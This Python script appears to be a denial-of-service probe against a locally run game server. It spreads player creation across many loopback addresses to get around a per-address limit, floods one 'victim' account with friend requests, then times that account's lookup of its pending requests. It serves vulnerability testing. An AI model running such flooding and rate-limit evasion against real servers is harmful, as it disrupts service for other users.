#!/usr/bin/env python3
"""Has many players send one friend request each to one player, then times that player's look at his waiting
requests. The players are made first from several addresses, as one address makes new players only so fast.

    friend_requests.py GAME_PORT [PLAYERS] [RECEIVER]
"""
import sys
import time

from frames import Link, frame, signed_in_guid, varint

CMSG_SOCIAL_LOOK, CMSG_SOCIAL_APPLY = 30445, 30447
SMSG_WBE_LOGIN, SMSG_SOCAIL_LOOK, SMSG_SOCIAL_APPLY, SMSG_ERROR = 40203, 40500, 40501, 40001

port = int(sys.argv[1])
count = int(sys.argv[2]) if len(sys.argv) > 2 else 2000
receiver = sys.argv[3] if len(sys.argv) > 3 else "requests_receiver"


victim = Link(port, "127.0.0.3", receiver)
_, body = victim.read(SMSG_WBE_LOGIN)
guid = signed_in_guid(body)
answers = {}
for made in range(count):
    sender = Link(port, f"127.0.{10 + made // 6000}.{1 + made // 25 % 240}", f"store{made}")
    sender.socket.sendall(frame(CMSG_SOCIAL_APPLY, b"\x08" + varint(guid) + b"\x12\x02hi"))
    opcode, _ = sender.read(SMSG_SOCIAL_APPLY, SMSG_ERROR)
    answers[opcode] = answers.get(opcode, 0) + 1
    sender.socket.close()
print(f"{count} players asked: answers {answers}")
for attempt in range(3):
    asked = time.time()
    victim.socket.sendall(frame(CMSG_SOCIAL_LOOK, b"\x08\x01"))
    _, body = victim.read(SMSG_SOCAIL_LOOK)
    print(f"the waiting requests: {len(body)} bytes after {(time.time() - asked) * 1000:.0f} ms")
